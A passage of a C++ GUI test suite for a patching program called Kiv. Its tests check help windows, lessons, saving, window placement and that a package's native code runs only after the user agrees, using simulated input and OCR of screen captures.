    EXPECT_GT(ink(canvas, {44, 147, 12, 42}, background, 40), 10) << "no cord from + 1 to print";
    EXPECT_EQ(ink(canvas, {200, 72, 12, 42}, background, 40), 0) << "ink where no cord runs";
    EXPECT_EQ(read_file(saved), before) << "opening changed the file";
    again->terminate();
    EXPECT_EQ(again->wait(60s), 0);
}

TEST_F(ProgramTest, AUsersWholeTaskSurvivesSaveAndReopen) { whole_task(); }

// The same under a window manager that gives each new window the keyboard
// (openbox with its default settings, started on the test's own display):
// the name completion popup that opens under an object box being typed into
// must not take the keys from the box.
class WindowManagerTest : public ProgramTest {
protected:
    void SetUp() override {
        ProgramTest::SetUp();
        if (IsSkipped() || HasFatalFailure()) return;
        if (!display_->own()) GTEST_SKIP() << "needs a display of its own (Xvfb)";
        ASSERT_EQ(access("/usr/bin/openbox", X_OK), 0) << "openbox is not installed (scripts/setup.sh installs it)";
        ASSERT_FALSE(screen_has_window_manager());
        // Its configuration folder is the test's empty one: the default settings.
        manager_ = start({"/usr/bin/openbox", "--sm-disable"}, temp_, "openbox");
        ASSERT_TRUE(manager_->started());
        for (auto end = Clock::now() + 60s; !screen_has_window_manager() && Clock::now() < end && manager_->running();)
            std::this_thread::sleep_for(50ms);
        ASSERT_TRUE(screen_has_window_manager()) << manager_->err();
    }
    void TearDown() override {
        manager_.reset();
        ProgramTest::TearDown();
    }
    std::unique_ptr<Program> manager_;
};

TEST_F(WindowManagerTest, AUsersWholeTaskSurvivesSaveAndReopen) { whole_task(); }

// ---- a newcomer's help ----

// A suite of its own, so that ctest runs it beside the others.
class NewcomerTest : public ProgramTest {};

// The rows of text in an area of a capture: bands of rows holding dark ink,
// each read by OCR on its own. Answers the centre-left point of the first band
// whose text holds `text`, or (-1, -1).
juce::Point<int> find_text_row(const Screen &s, juce::Rectangle<int> area, const std::string &text) {
    area = area.getIntersection(s.image.getBounds());
    auto inked = [&](int y) {
        for (int x = area.getX(); x < area.getRight(); x++)
            if (s.image.getPixelAt(x, y).getBrightness() < 0.35f) return true;
        return false;
    };
    for (int y = area.getY(); y < area.getBottom();) {
        if (!inked(y)) {
            y++;
            continue;
        }
        int end = y;
        while (end < area.getBottom() && inked(end)) end++;
        if (end - y >= 6) {
            const juce::Rectangle<int> band(area.getX(), std::max(area.getY(), y - 3), area.getWidth(),
                                            std::min(area.getBottom(), end + 3) - std::max(area.getY(), y - 3));
            if (ocr_contains(ocr(s.image.getClippedImage(band).createCopy(), 4), text))
                return {area.getX() + 30, (y + end) / 2};
        }
        y = end;
    }
    return {-1, -1};
}

// A patcher file of one "+ 1" box, stored at (60, 80).
fs::path write_plus_patcher(const fs::path &folder) {
    fs::create_directories(folder);
    const fs::path p = folder / "adder.kivpat";
    std::ofstream(p) << R"({"patcher": {"rect": [60, 80, 320, 220], "boxes": [
        {"box": {"id": "a", "kivclass": "newobj", "text": "+ 1", "patching_rect": [20, 20, 60, 22]}}], "lines": []}})";
    return p;
}

// F1 on the selected box of an unlocked patcher opens the box's help patcher,
// a window of its own named after the help file.
TEST_F(NewcomerTest, FOneOnABoxOpensItsHelpPatcher) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path doc = write_plus_patcher(temp_ / "doc");
    auto app = start({kiv_.string(), doc.string()}, temp_ / "doc", "kiv");
    ASSERT_TRUE(app->started());
    // The window counts once it is drawn: its canvas inside its frame.
    Screen s = grab_until(
        [&](const Screen &s) {
            const Screen::Window *w = s.named("adder");
            return w && s.named(kConsole) && canvas_origin(s, *w).y > w->bounds.getY();
        },
        120s);
    const Screen::Window *w = s.named("adder");
    ASSERT_NE(w, nullptr) << describe(s);
    ASSERT_GT(canvas_origin(s, *w).y, w->bounds.getY()) << describe(s);
    const juce::Rectangle<int> bounds = w->bounds;
    const juce::Point<int> origin = canvas_origin(s, *w);
    // Unlocked, the canvas shows its grid: ink on the empty canvas.
    auto grid_shows = [&](const Screen &s) {
        const Screen::Window *w = s.named("adder");
        if (!w) return false;
        juce::Image c = s.canvas(*w);
        if (!c.isValid() || c.getWidth() < 300 || c.getHeight() < 190) return false;
        const juce::Colour ground = c.getPixelAt(c.getWidth() - 3, c.getHeight() - 3);
        return ink(c, {150, 100, 140, 80}, ground, 20) > 0;
    };
    input.click(origin.x + 200, origin.y + 150);
    input.key("e", true);
    s = grab_until(grid_shows);
    ASSERT_TRUE(grid_shows(s)) << "Ctrl+E did not unlock the patcher";
    // Select the box and ask for its help. F1 again only brings the same
    // window forward, so the keys may be pressed again while it is awaited.
    for (int attempt = 0; attempt < 3 && !s.named("plus.kivhelp"); ++attempt) {
        input.click(origin.x + 50, origin.y + 31);
        input.key("F1");
        s = grab_until([](const Screen &s) { return s.named("plus.kivhelp") != nullptr; }, 20s);
    }
    const Screen::Window *help = s.named("plus.kivhelp");
    ASSERT_NE(help, nullptr) << describe(s);
    // Its first line names the box and what it does.
    std::string read = ocr(s.cut(*help), 3);
    EXPECT_TRUE(ocr_contains(read, "Add two numbers")) << read;
    EXPECT_EQ(bounds, s.named("adder")->bounds);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// View > Lessons shows the shipped lesson; a click on it opens the lesson,
// which shows its first page beside its patcher.
// Starts the program with adder.kivpat and opens the shipped lesson "Your
// first patch" as a newcomer does: View > Lessons in that window, then the
// lesson's row in the sidebar. Answers the program, the last capture, the
// text read at the top of the lesson's first page and of its patcher's
// canvas, and the name of the lesson's window.
std::unique_ptr<Program> ProgramTest::open_first_lesson(XInput &input, Screen &s, std::string &page,
                                                        std::string &canvas, std::string &lesson) {
    const fs::path doc = write_plus_patcher(temp_ / "doc");
    auto app = start({kiv_.string(), doc.string()}, temp_ / "doc", "kiv");
    EXPECT_TRUE(app->started());
    if (!app->started()) return app;
    s = grab_until(adder_drawn, 120s);
    EXPECT_TRUE(adder_drawn(s)) << describe(s);
    if (!adder_drawn(s)) return app;
    const Screen::Window w = *s.named("adder");
    int top = 0;
    s.canvas(w, &top);
    // The menu bar's View item, found by its text; then the menu's Lessons row.
    const juce::Point<int> view = s.menu_bar_item(w, top, "View", 60, 220);
    EXPECT_GE(view.x, 0) << "no View item in the menu bar";
    if (view.x < 0) return app;
    juce::Point<int> lessons{-1, -1};
    for (int attempt = 0; attempt < 3 && lessons.x < 0; ++attempt) {
        input.click(view.x, view.y);
        s = grab_until([](const Screen &s) { return s.named("menu") != nullptr; }, 20s);
        if (const Screen::Window *menu = s.named("menu")) lessons = find_text_row(s, menu->bounds, "Lessons");
    }
    EXPECT_GE(lessons.x, 0) << describe(s);
    if (lessons.x < 0) return app;
    input.click(lessons.x, lessons.y);
    // The lessons list in the window's sidebar, right of the canvas.
    juce::Point<int> row{-1, -1};
    s = grab_until([&](const Screen &s) {
        const Screen::Window *now = s.named("adder");
        if (!now || now->bounds.getWidth() <= w.bounds.getWidth()) return false;
        row = find_text_row(s, now->bounds.withTrimmedLeft(w.bounds.getWidth()), "Your first patch");
        return row.x >= 0;
    });
    EXPECT_GE(row.x, 0) << describe(s);
    if (row.x < 0) return app;
    // The lesson's window: its patcher at the left, the first page at the
    // right (its top part read on its own: OCR reads small text best in a
    // small picture). A click that came while the list was still being laid
    // out is made again (a lesson already open is only brought forward).
    auto lesson_shown = [&](const Screen &s) {
        for (const Screen::Window &x : s.windows) {
            if (x.name == kConsole || x.name == "adder" || x.name == "menu" || x.bounds.getWidth() < 600) continue;
            const juce::Rectangle<int> b = x.bounds.getIntersection(s.image.getBounds());
            page = ocr(s.image.getClippedImage(b.withTrimmedLeft(b.getWidth() * 3 / 5).withHeight(260)).createCopy(), 3);
            canvas = ocr(s.image.getClippedImage(b.withWidth(420).withHeight(90)).createCopy(), 3);
            if (ocr_contains(page, "small patch")) {
                lesson = x.name;
                return true;
            }
        }
        return false;
    };
    for (int attempt = 0; attempt < 3 && !lesson_shown(s); ++attempt) {
        // The sidebar slides in: the row is found again on a capture taken
        // once the list has stopped moving (two captures that agree).
        juce::Point<int> last{-2, -2};
        grab_until([&](const Screen &s) {
            const Screen::Window *now = s.named("adder");
            if (!now) return false;
            const juce::Point<int> at = find_text_row(s, now->bounds.withTrimmedLeft(w.bounds.getWidth()), "Your first patch");
            const bool still = at.x >= 0 && at == last;
            last = at;
            return still;
        });
        if (last.x >= 0) row = last;
        input.click(row.x + 60, row.y);
        s = grab_until(lesson_shown, 60s);
    }
    return app;
}

TEST_F(NewcomerTest, TheShippedLessonOpensFromTheViewMenu) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    Screen s;
    std::string page, canvas, lesson;
    auto app = open_first_lesson(input, s, page, canvas, lesson);
    if (HasFailure()) return;
    EXPECT_TRUE(ocr_contains(page, "small patch")) << page << describe(s);
    EXPECT_TRUE(ocr_contains(canvas, "first patch here")) << canvas;
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// The runs of columns in a strip of a capture that hold ink: pixels far from
// the strip's most common colour (its ground). Each run is answered with the
// rows its ink spans and its count of inked pixels.
struct Ink {
    juce::Rectangle<int> bounds;
    int pixels = 0;
};
std::vector<Ink> ink_runs(const Screen &s, juce::Rectangle<int> strip) {
    strip = strip.getIntersection(s.image.getBounds());
    std::map<juce::uint32, int> counts;
    for (int y = strip.getY(); y < strip.getBottom(); y++)
        for (int x = strip.getX(); x < strip.getRight(); x++) counts[s.image.getPixelAt(x, y).getARGB()]++;
    juce::uint32 ground = 0;
    int most = -1;
    for (auto &[argb, n] : counts)
        if (n > most) most = n, ground = argb;
    const juce::Colour g(ground);
    auto inked = [&](int x, int y) {
        const juce::Colour c = s.image.getPixelAt(x, y);
        return std::abs(c.getRed() - g.getRed()) + std::abs(c.getGreen() - g.getGreen()) +
                   std::abs(c.getBlue() - g.getBlue()) > 90;
    };
    std::vector<Ink> runs;
    int gap = 99;
    for (int x = strip.getX(); x < strip.getRight(); x++) {
        int top = -1, bottom = -1, n = 0;
        for (int y = strip.getY(); y < strip.getBottom(); y++)
            if (inked(x, y)) {
                if (top < 0) top = y;
                bottom = y;
                n++;
            }
        if (n == 0) {
            gap++;
            continue;
        }
        if (gap > 3 || runs.empty()) runs.push_back({{x, top, 1, bottom - top + 1}, 0});
        Ink &r = runs.back();
        r.bounds = r.bounds.getUnion({x, top, 1, bottom - top + 1});
        r.pixels += n;
        gap = 0;
    }
    std::vector<Ink> out;
    for (const Ink &r : runs)
        if (r.bounds.getWidth() >= 6 && r.bounds.getHeight() >= 6) out.push_back(r);
    return out;
}

// The shipped lesson followed to its end with real clicks on the step
// buttons of its window (their pictures drawn: ink where they are), then its
// patcher edited and closed: the question names the lesson, and nothing is
// written under a name that is not one of the user's files.
void ProgramTest::follow_lesson() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    Screen s;
    std::string page, canvas, name;
    auto app = open_first_lesson(input, s, page, canvas, name);
    if (HasFailure()) return;
    ASSERT_TRUE(ocr_contains(page, "small patch")) << page << describe(s);
    const Screen::Window *found = s.named(name);
    ASSERT_NE(found, nullptr) << describe(s);
    Screen::Window w = *found;
    // The whole window is on the screen.
    EXPECT_TRUE(s.image.getBounds().contains(w.bounds)) << w.bounds.toString() << " on "
                                                        << s.image.getBounds().toString();
    // The lesson's panel is the right part of the window: its step line reads
    // "Click the → Arrow" (the control a lesson of pages starts with) at first,
    // "Step n / 6" later; the step buttons sit on the band below it, Previous
    // at its left and Next at its right.
    const juce::Rectangle<int> panel = w.bounds.withTrimmedLeft(w.bounds.getWidth() * 3 / 5);
    juce::Point<int> line = find_text_row(s, panel, "Start");
    ASSERT_GE(line.x, 0) << "no step line in the lesson's panel\n" << describe(s);
    const std::string step_line =
        ocr(s.image.getClippedImage(panel.withY(line.y - 12).withHeight(24)).createCopy(), 3);
    EXPECT_FALSE(ocr_contains(step_line, "Buton")) << step_line;
    // A lesson of pages has no play button: the line names the arrow it has.
    EXPECT_TRUE(ocr_contains(step_line, "Arrow")) << step_line;
    const juce::Rectangle<int> band = panel.withY(line.y + 16).withHeight(42);
    auto buttons = [&](const Screen &now) { return ink_runs(now, band); };
    for (int step = 1; step <= 6; ++step) {
        std::vector<Ink> runs = buttons(s);
        ASSERT_FALSE(runs.empty()) << "no button drawn on the band below the step line (step " << step << ")";
        const Ink next = runs.back();
        EXPECT_GT(next.pixels, 40) << "the Next button's picture is not drawn";
        EXPECT_GT(next.bounds.getX(), panel.getCentreX()) << "Next sits at the panel's right";
        if (step > 2) {
            ASSERT_GE(runs.size(), 2u) << "the Previous button is not drawn once the lesson has begun";
            EXPECT_LT(runs.front().bounds.getRight(), panel.getCentreX()) << "Previous sits at the panel's left";
        }
        const std::string wanted = "Step " + std::to_string(step);
        juce::Point<int> at{-1, -1};
        for (int attempt = 0; attempt < 3 && at.x < 0; ++attempt) {
            input.click(next.bounds.getCentreX(), next.bounds.getCentreY());
            s = grab_until([&](const Screen &now) {
                at = find_text_row(now, panel.withY(line.y - 14).withHeight(28), wanted);
                return at.x >= 0;
            }, 15s);
        }
        ASSERT_GE(at.x, 0) << "the lesson did not reach " << wanted << "\n" << describe(s);
    }
    // At the end Next is greyed out and only Previous is drawn in ink:
    // Previous goes back a step, and Next comes to the end again.
    for (const char *wanted : {"Step 5", "Step 6"}) {
        std::vector<Ink> runs = buttons(s);
        ASSERT_FALSE(runs.empty());
        const Ink button = std::string(wanted) == "Step 5" ? runs.front() : runs.back();
        EXPECT_EQ(button.bounds.getX() < panel.getCentreX(), std::string(wanted) == "Step 5") << wanted;
        juce::Point<int> at{-1, -1};
        for (int attempt = 0; attempt < 3 && at.x < 0; ++attempt) {
            input.click(button.bounds.getCentreX(), button.bounds.getCentreY());
            s = grab_until([&](const Screen &now) {
                at = find_text_row(now, panel.withY(line.y - 14).withHeight(28), wanted);
                return at.x >= 0;
            }, 15s);
        }
        ASSERT_GE(at.x, 0) << "the lesson did not come to " << wanted;
    }

    // An edit on the lesson's canvas: a "+ 1" box, then a click beside it.
    const fs::path shipped = fs::canonical(build_ / "resources" / "lessons" / "first-patch");
    auto files_in = [](const fs::path &root) {
        std::set<fs::path> files;
        for (auto &e : fs::recursive_directory_iterator(root))
            if (e.is_regular_file()) files.insert(e.path());
        return files;
    };
    const std::set<fs::path> before = files_in(temp_), lesson_files = files_in(shipped);
    const juce::Point<int> spot{w.bounds.getX() + 200, w.bounds.getY() + 300};
    input.click(spot.x, spot.y);
    // The click hands the lesson's window the keyboard focus (a window
    // manager does so a moment after the click): the keys are typed once it
    // has it.
    for (auto end = Clock::now() + 20s; focused_window_name() != name && Clock::now() < end;)
        std::this_thread::sleep_for(50ms);
    ASSERT_EQ(focused_window_name(), name);
    input.key("n");
    input.type("+ 1");
    input.click(spot.x + 250, spot.y + 150);
    // What the edit left on the screen, kept for a failure below (a close
    // that asks nothing means the patcher saw no change).
    keep_image(grab().image, "lesson-after-edit");
    // Ctrl+W asks whether to save, naming the lesson's patcher.
    const Screen::Window *question = nullptr;
    for (int attempt = 0; attempt < 3 && !question; ++attempt) {
        // Asked again only while no question is on the screen: a click or key
        // meant for the patcher lands on a question that shows meanwhile (a
        // click could press its Don't Save). The lesson's window has the
        // keyboard from the clicks of the edit.
        if (attempt == 0 || !grab().named("Kiv")) input.key("w", true);
        // The question's window is mapped before its text is drawn: it is
        // read once it shows the question.
        s = grab_until([&](const Screen &s) {
            const Screen::Window *q = s.named("Kiv");
            return q && ocr_contains(ocr(s.cut(*q), 2), "Save");
        }, 10s);
        question = s.named("Kiv");
    }
    ASSERT_NE(question, nullptr) << describe(s);
    const std::string asked = ocr(s.cut(*question), 2);
    EXPECT_TRUE(ocr_contains(asked, "Save changes")) << asked;
    EXPECT_TRUE(ocr_contains(asked, "first patch")) << "the question does not name the lesson: " << asked;
    // Don't Save, in the middle of the question's bottom row.
    const juce::Point<int> dont_save{question->bounds.getCentreX(), question->bounds.getBottom() - 16};
    for (int attempt = 0; attempt < 3 && s.named("Kiv"); ++attempt) {
        input.click(dont_save.x, dont_save.y);
        s = grab_until([&](const Screen &s) { return s.named("Kiv") == nullptr && s.named(name) == nullptr; }, 10s);
    }
    EXPECT_EQ(s.named(name), nullptr) << "the lesson's window did not close\n" << describe(s);
    // Nothing new but the program's own settings, and no name that is not text.
    for (auto &e : fs::recursive_directory_iterator(temp_)) {
        if (!e.is_regular_file() || before.count(e.path())) continue;
        const fs::path rel = fs::relative(e.path(), temp_);
        const std::string top = rel.begin()->string();
        EXPECT_TRUE(top == "config" || top == "logs" || top == "run" || top == "home") << rel;
        for (unsigned char c : e.path().filename().string()) EXPECT_TRUE(c >= 0x20 && c < 0x7f) << rel;
    }
    for (auto &e : fs::directory_iterator(temp_ / "doc")) EXPECT_EQ(e.path().filename(), "adder.kivpat");
    EXPECT_EQ(files_in(shipped), lesson_files) << "a file was written beside the shipped lesson";
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(NewcomerTest, TheShippedLessonIsFollowedToItsEndAndClosedWithoutSaving) { follow_lesson(); }
TEST_F(WindowManagerTest, TheShippedLessonIsFollowedToItsEndAndClosedWithoutSaving) { follow_lesson(); }

// The README's run command on a machine without a screen: scripts/run.sh
// starts a virtual X server of its own, says which, and the program's console
// window shows there.
TEST_F(NewcomerTest, RunScriptWithoutAScreenStartsItsOwnDisplay) {
    std::string type = cached(build_, "CMAKE_BUILD_TYPE");
    auto app = start({"/bin/bash", std::string(KIV_SOURCE_DIR) + "/scripts/run.sh"}, temp_, "run",
                     {"DISPLAY=", "KIV_BUILD_DIR=" + build_.string(),
                      "KIV_BUILD_TYPE=" + (type.empty() ? "Debug" : type), "KIV_CMAKE_ARGS=-DKIV_WITH_UI=ON"});
    ASSERT_TRUE(app->started());
    const std::string said = "run: no screen here: Kiv runs on the virtual display ";
    ASSERT_TRUE(app->wait_for_line_containing(said, 240s)) << app->out() << app->err();
    const std::string out = app->out();
    const size_t at = out.find(said) + said.size();
    const std::string display = out.substr(at, out.find('\n', at) - at);
    ASSERT_FALSE(display.empty());
    ASSERT_NE(display, std::getenv("DISPLAY"));
    // Captures of the script's display.
    const std::string ours = std::getenv("DISPLAY");
    setenv("DISPLAY", display.c_str(), 1);
    Screen s = grab_until([](const Screen &s) { return s.named(kConsole) != nullptr; }, 120s);
    const Screen::Window *console = s.named(kConsole);
    const std::string read = console ? ocr(s.cut(*console), 3) : "";
    setenv("DISPLAY", ours.c_str(), 1);
    ASSERT_NE(console, nullptr) << describe(s) << app->err();
    EXPECT_TRUE(ocr_contains(read, "Audio signal processing is off")) << read;
    // Ctrl-C or SIGTERM ends the program, and the script stops its server.
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// A suite of its own, so that ctest runs it beside the others.
class PageDialogTest : public ProgramTest {};

// A web page that calls alert() every 50 ms: its dialog is up, and Ctrl+Q in
// the patcher window still ends the program (the page's dialogs block nothing
// of the program's own).
TEST_F(PageDialogTest, APageAlertingInALoopDoesNotStopQuitting) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path page = temp_ / "doc" / "alerts.html";
    std::ofstream(page) << "<html><body><script>setInterval(function () { alert('again'); }, 50);</script></body></html>";
    const fs::path file = temp_ / "doc" / "paged.kivpat";
    std::ofstream(file) << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
        {"box": {"id": "l", "kivclass": "newobj", "text": "loadbang", "patching_rect": [10, 10, 80, 22]}},
        {"box": {"id": "p", "kivclass": "newobj", "text": "print paged", "patching_rect": [10, 60, 80, 22]}},
        {"box": {"id": "w", "kivclass": "jweb", "url": "file://)" << page.string() << R"(",
                 "patching_rect": [150, 10, 200, 150]}}],
      "lines": [{"patchline": {"source": ["l", 0], "destination": ["p", 0]}}]}})";
    auto app = start({kiv_.string(), file.string()}, temp_ / "doc", "app");
    ASSERT_TRUE(app->wait_for_line("paged: bang", 60s)) << app->out() << app->err();
    // The page's alert ("Kiv") and the patcher window.
    auto patcher_of = [](const Screen &s) -> const Screen::Window * {
        for (const Screen::Window *w : s.named_other_than(kConsole))
            if (w->name != "Kiv") return w;
        return nullptr;
    };
    Screen s = grab_until([&](const Screen &s) { return s.named("Kiv") && patcher_of(s); }, 90s);
    ASSERT_NE(s.named("Kiv"), nullptr) << describe(s);
    const Screen::Window *patcher = patcher_of(s);
    ASSERT_NE(patcher, nullptr) << describe(s);
    const juce::Point<int> origin = canvas_origin(s, *patcher);
    // Quit (Ctrl+Q) on the patcher's canvas, at a place away from the page;
    // the keys may go elsewhere for a moment, so it is asked again.
    int status = -1;
    for (int attempt = 0; attempt < 3 && status == -1; ++attempt) {
        input.click(origin.x + 40, origin.y + 250);
        input.key("q", true);
        status = app->wait(15s);
    }
    EXPECT_EQ(status, 0) << "the program did not end with the page's alert up\n" << app->err() << app->stacks();
}

// One click on a menu title in the menu bar of a patcher window just opened,
// not yet clicked into, opens that menu: the window manager raises and
// activates the window on the same press, and its notices of that, arriving
// after the press, must not close the menu the press opened.
TEST_F(WindowManagerTest, TheFirstClickOnAMenuTitleOfAWindowJustOpenedOpensTheMenu) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path doc = write_plus_patcher(temp_ / "doc");
    auto app = start({kiv_.string(), doc.string()}, temp_ / "doc", "kiv");
    ASSERT_TRUE(app->started());
    // Once drawn, the windows are left where they are (two captures agree).
    Screen s = grab_until_settled(adder_drawn, 120s);
    ASSERT_TRUE(adder_drawn(s)) << describe(s);
    const Screen::Window w = *s.named("adder");
    int top = 0;
    s.canvas(w, &top);
    // The menu bar's File item, found by its text.
    const juce::Point<int> file = s.menu_bar_item(w, top, "File", 50, 160);
    ASSERT_GE(file.x, 0) << "no File item in the menu bar";
    // One click on File, made once: the menu shows.
    input.click(file.x, file.y);
    s = grab_until([](const Screen &s) { return s.named("menu") != nullptr; }, 20s);
    EXPECT_NE(s.named("menu"), nullptr) << "one click on File did not open its menu\n" << describe(s);
    input.key("Escape");
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// A patcher saved without being moved keeps its window's place: opened, its
// window's client area shows where the file's rect says (its canvas is the
// rect: 400 wide, ending 300 below its top at y 80, below the menu bar), and
// Ctrl+S then Ctrl+Q write the same rect back, round after round. (Under a
// window manager the window was first put on the screen before the manager's
// frame border was known: the frame went where the client area belonged, the
// client area one title bar lower, and each save wrote that.)
void ProgramTest::save_without_a_move() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const juce::Rectangle<int> rect(60, 80, 400, 300);
    const fs::path doc = write_patcher(temp_ / "doc", "still.kivpat", "still", "[60, 80, 400, 300]");
    auto rect_of = [&](const std::string &text) {
        std::vector<double> r;
        const juce::var file = juce::JSON::parse(juce::String(text));
        if (const auto *a = file["patcher"]["rect"].getArray())
            for (const juce::var &v : *a) r.push_back(double(v));
        return r;
    };
    for (int round = 1; round <= 2; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        const std::string before = read_file(doc);
        const auto written = fs::last_write_time(doc);
        auto app = start({kiv_.string(), doc.string()}, temp_ / "doc", "kiv" + std::to_string(round));
        ASSERT_TRUE(app->wait_for_line("still: bang", 60s)) << app->out() << app->err();
        // Drawn, and left where it is (two captures agree).
        Screen s = grab_until_settled(
            [&](const Screen &s) {
                const Screen::Window *w = s.named("still");
                return w && ocr_contains(box_text(s, *w, kLoadbangBox), "loadbang");
            },
            120s);
        const Screen::Window *w = s.named("still");
        ASSERT_NE(w, nullptr) << describe(s);
        // The client area, read from the X server: the canvas's left, right
        // and bottom edges are the rect's, its menu bar above the canvas.
        EXPECT_EQ(w->bounds.getX(), rect.getX()) << w->bounds.toString();
        EXPECT_EQ(w->bounds.getRight(), rect.getRight()) << w->bounds.toString();
        EXPECT_EQ(w->bounds.getBottom(), rect.getBottom()) << w->bounds.toString();
        EXPECT_GT(w->bounds.getHeight(), rect.getHeight()) << w->bounds.toString();

        // Ctrl+S in the patcher (its empty canvas clicked for the keys) until
        // the file is written again, then Ctrl+Q until the program ends.
        // (A window manager gives the window the keys some time after the
        // click: the keys are pressed once it has them.)
        const juce::Point<int> empty(w->bounds.getRight() - 60, w->bounds.getBottom() - 40);
        auto focus_patcher = [&] {
            input.click(empty.x, empty.y);
            for (auto end = Clock::now() + 10s; Clock::now() < end; std::this_thread::sleep_for(50ms))
                if (focused_window_name() == "still") return;
        };
        bool saved = false;
        for (int attempt = 0; attempt < 3 && !saved; ++attempt) {
            focus_patcher();
            input.key("s", true);
            for (auto end = Clock::now() + 15s; !saved && Clock::now() < end; std::this_thread::sleep_for(100ms))
                saved = fs::last_write_time(doc) != written || read_file(doc) != before;
        }
        ASSERT_TRUE(saved) << "Ctrl+S did not save\n" << app->err();
        int status = -1;
        for (int attempt = 0; attempt < 3 && status != 0; ++attempt) {
            focus_patcher();
            input.key("q", true);
            status = app->wait(attempt < 2 ? 10s : 60s);
        }
        ASSERT_EQ(status, 0) << app->err();
        EXPECT_EQ(rect_of(read_file(doc)), (std::vector<double>{60, 80, 400, 300})) << read_file(doc);
    }
}

TEST_F(ProgramTest, ASaveWithoutAMoveKeepsTheWindowsPlace) { save_without_a_move(); }
TEST_F(WindowManagerTest, ASaveWithoutAMoveKeepsTheWindowsPlace) { save_without_a_move(); }

// A patcher window rebuilt for new style flags ("window flags", then "window
// exec" to the patcher's thispatcher, each sent by a click on its message
// box) comes back where it was and as large, its canvas filling it to the
// edges.
void ProgramTest::rebuild_keeps_place() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const juce::Rectangle<int> rect(60, 80, 400, 300);
    fs::create_directories(temp_ / "doc");
    const fs::path doc = temp_ / "doc" / "flags.kivpat";
    std::ofstream(doc) << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
        {"box": {"id": "x", "kivclass": "message", "text": "window exec", "patching_rect": [10, 10, 100, 22]}},
        {"box": {"id": "f", "kivclass": "message", "text": "window flags nozoom", "patching_rect": [10, 60, 160, 22]}},
        {"box": {"id": "t", "kivclass": "newobj", "text": "thispatcher", "patching_rect": [10, 120, 90, 22]}},
        {"box": {"id": "p", "kivclass": "newobj", "text": "print sent", "patching_rect": [200, 120, 80, 22]}}],
      "lines": [{"patchline": {"source": ["x", 0], "destination": ["t", 0]}},
                {"patchline": {"source": ["f", 0], "destination": ["t", 0]}},
                {"patchline": {"source": ["x", 0], "destination": ["p", 0]}},
                {"patchline": {"source": ["f", 0], "destination": ["p", 0]}}]}})";
    auto app = start({kiv_.string(), doc.string()}, temp_ / "doc", "kiv");
    auto drawn = [&](const Screen &s) {
        const Screen::Window *w = s.named("flags");
        return w && ocr_contains(box_text(s, *w, kLoadbangBox), "window");
    };
    Screen s = grab_until_settled(drawn, 120s);
    const Screen::Window *w = s.named("flags");
    ASSERT_NE(w, nullptr) << describe(s);
    const juce::Rectangle<int> before = w->bounds;
    EXPECT_EQ(before.getX(), rect.getX()) << before.toString();
    EXPECT_EQ(before.getBottom(), rect.getBottom()) << before.toString();
    // The canvas is the bottom rect.getHeight() rows of the client area.
    const int canvasTop = before.getBottom() - rect.getHeight();
    for (const auto &[y, line] : {std::pair{71, "sent: window flags nozoom"}, std::pair{21, "sent: window exec"}}) {
        bool heard = false;
        for (int attempt = 0; attempt < 3 && !heard; ++attempt) {
            input.click(before.getX() + 30, canvasTop + y);
            heard = app->wait_for_line(line, 10s);
        }
        ASSERT_TRUE(heard) << line << "\n" << app->out() << app->err();
    }
    s = grab_until_settled(drawn, 120s);
    w = s.named("flags");
    ASSERT_NE(w, nullptr) << describe(s);
    EXPECT_EQ(w->bounds, before) << "rebuilt at " << w->bounds.toString() << ", was at " << before.toString();
    // The canvas reaches the client area's right and bottom edges: the last
    // pixels there are its background, as an empty spot inside it is.
    const juce::Image shot = s.cut(*w);
    ASSERT_TRUE(shot.isValid());
    const juce::Colour ground = shot.getPixelAt(shot.getWidth() - 60, shot.getHeight() - 40);
    EXPECT_EQ(shot.getPixelAt(shot.getWidth() - 2, shot.getHeight() - 40).toString(), ground.toString());
    EXPECT_EQ(shot.getPixelAt(shot.getWidth() - 60, shot.getHeight() - 2).toString(), ground.toString());
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(ProgramTest, AWindowRebuiltForNewFlagsKeepsItsPlace) { rebuild_keeps_place(); }
TEST_F(WindowManagerTest, AWindowRebuiltForNewFlagsKeepsItsPlace) { rebuild_keeps_place(); }


// ---- packages: native code runs only after the user's yes ----

// The user's package archive: a package whose `folder` ("init",
// "extensions") holds a real native library that, once loaded, writes the
// marker file the program is started with.
class PackageQuestionTest : public ProgramTest {
protected:
    void SetUp() override {
        ProgramTest::SetUp();
        if (IsSkipped()) return;
        library_ = fs::path(KIV_TEST_PLUGIN_DIR) / "pkgmarker.so";
        ASSERT_TRUE(fs::exists(library_));
        marker_ = temp_ / "marker.txt";
        fs::create_directories(temp_ / "doc");
    }
    // later: the package asks to be installed at the next start.
    fs::path write_archive(const std::string &name, const std::string &folder, bool later = false) {
        juce::ZipFile::Builder b;
        const std::string info = R"({"name": ")" + name + R"(", "version": "1.0.0")" +
                                 (later ? R"(, "package_extra": {"forcerestart": 1}})" : "}");
        b.addEntry(new juce::MemoryInputStream(info.data(), info.size(), true), 9,
                   juce::String(name + "/package-info.json"), juce::Time::getCurrentTime());
        b.addFile(juce::File(library_.string()), 9, juce::String(name + "/" + folder + "/" + name + ".kve64"));
        const fs::path archive = temp_ / "doc" / (name + ".kivpack");
        fs::remove(archive);  // (the stream writes on at the end of a file that is there)
        juce::FileOutputStream out{juce::File(archive.string())};
        EXPECT_TRUE(out.openedOk() && b.writeToStream(out, nullptr));
        return archive;
    }
    std::unique_ptr<Program> run(const std::vector<std::string> &files, const std::string &tag) {
